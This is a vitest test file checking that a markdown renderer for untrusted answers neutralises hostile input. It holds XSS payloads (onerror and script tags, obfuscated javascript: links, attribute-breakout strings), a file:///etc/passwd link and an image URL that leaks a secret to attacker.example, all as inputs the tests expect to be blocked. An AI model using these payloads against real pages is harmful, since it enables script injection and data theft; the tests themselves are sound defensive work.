import { describe, expect, test } from 'vitest';
import { codeLabel, isUnsafeUrl, linkKind, renderMarkdown, renderMarkdownMany } from '../src/lib/markdown';

const dom = (html: string) => {
  const div = document.createElement('div');
  div.innerHTML = html;
  return div;
};

describe('Markdown of an untrusted answer', () => {
  test('raw HTML is shown as text, never as elements', () => {
    const d = dom(renderMarkdown('Hello <img src=x onerror=alert(1)> and <script>alert(2)</script>\n\n<iframe src="https://e.x"></iframe>'));
    expect(d.querySelector('img, script, iframe')).toBeNull();
    expect(d.textContent).toContain('<img src=x onerror=alert(1)>');
    expect(d.textContent).toContain('<script>alert(2)</script>');
  });

  test.each([
    ['https://example.org/a?b=1', 'external'],
    ['http://example.org', 'external'],
    ['mailto:someone@example.org', 'external'],
    ['#section', 'anchor'],
    ['docs/readme.md', 'relative'],
    ['  JavaScript:alert(1)', null],
    ['java\tscript:alert(1)', null],
    ['%6a%61%76%61%73%63%72%69%70%74:alert(1)', null],
    ['data:text/html,x', null],
    ['file:///etc/passwd', null],
    ['ftp://example.org', null],
    ['ms-settings:', null],
    ['//evil.example/x', null],
    ['', null],
  ])('link to %j is %s', (href, kind) => {
    expect(linkKind(href)).toBe(kind);
    const d = dom(renderMarkdown(`[go](${href.includes(' ') || href === '' ? `<${href}>` : href})`));
    const a = d.querySelector('a');
    if (kind === null) {
      expect(a?.getAttribute('href') ?? null).toBeNull();
      expect(d.textContent).toContain('go');
    } else {
      expect(a?.getAttribute('data-link')).toBe(kind);
      expect(a?.getAttribute('rel')).toBe('noopener noreferrer');
    }
  });

  test('the blocked-scheme test strips white space and control characters first', () => {
    expect(isUnsafeUrl(' \u0001JaVaScRiPt:alert(1)')).toBe(true);
    expect(isUnsafeUrl('https://x.y')).toBe(false);
  });

  test('remote images are never loaded: their alt text becomes a link; unsafe ones a grey note', () => {
    const d = dom(renderMarkdown('![secret](https://attacker.example/leak?d=SECRET) ![x](javascript:alert(1)) ![](data:image/png;base64,AA)'));
    expect(d.querySelector('img')).toBeNull();
    const link = d.querySelector('a[data-image-link]')!;
    expect(link.getAttribute('href')).toBe('https://attacker.example/leak?d=SECRET');
    expect(link.textContent).toContain('secret');
    expect(d.textContent).toContain('[不安全的图片: x]');
    expect(d.textContent).toContain('[不安全的图片: 图片]');
  });

  test('the code-block language label is escaped and restricted; code is escaped', () => {
    expect(codeLabel('ts')).toBe('ts');
    expect(codeLabel('c++ extra words')).toBe('c++');
    expect(codeLabel('"><img src=x onerror=alert(1)>')).toBe('');
    expect(codeLabel('x'.repeat(40))).toBe('');
    const d = dom(renderMarkdown('```"><img/src=x/onerror=alert(1)>\n<b>bold</b>\n```\n\n```python\nprint(1)\n```'));
    expect(d.querySelector('img, b')).toBeNull();
    const labels = [...d.querySelectorAll('.md-code-label')].map((l) => l.textContent);
    expect(labels).toEqual(['PYTHON']);
    expect(d.querySelector('pre code')!.textContent).toBe('<b>bold</b>');
  });

  test('tables, lists, line breaks and inline code render', () => {
    const d = dom(renderMarkdown('| a | b |\n|---|---|\n| 1 | 2 |\n\n- one\n- two\n\nline1\nline2 `x<y` `a&b`'));
    expect(d.querySelectorAll('table td')).toHaveLength(2);
    expect(d.querySelectorAll('ul li')).toHaveLength(2);
    expect(d.querySelector('br')).not.toBeNull();
    expect([...d.querySelectorAll('code.md-inline-code')].map((c) => c.textContent)).toEqual(['x<y', 'a&b']);
  });

  test('blank text gives empty content', () => {
    expect(renderMarkdown('   \n ')).toBe('');
  });
});

describe('Markdown of many blocks at once', () => {
  test('gives what each block alone gives, hostile ones included', () => {
    const texts = [
      '## Title',
      'Hello <img src=x onerror=alert(1)> and <script>alert(2)</script>',
      '</div><div onclick="x()">escape the box</div><div>',
      '[ok](https://example.org) [bad](javascript:alert(1)) ![pic](https://e.x/a.png?d=secret)',
      '```js" onmouseover="x\ncode </div> here\n```',
      '| a | b |\n|---|---|\n| <b>1</b> | 2 |',
      '- [x] done\n- [ ] open',
      '   ',
      '<div>',
      'plain *text*',
    ];
    // the same elements on screen (a text without '<' comes back from the sanitiser as it was,
    // so the strings are compared as the page reads them)
    const onScreen = (h: string | null) => (h === null ? null : dom(h).innerHTML);
    expect(renderMarkdownMany(texts).map(onScreen)).toEqual(texts.map((t) => onScreen(renderMarkdown(t))));
    expect(renderMarkdownMany(texts, 'dark').map(onScreen)).toEqual(texts.map((t) => onScreen(renderMarkdown(t, 'dark'))));
  });
});
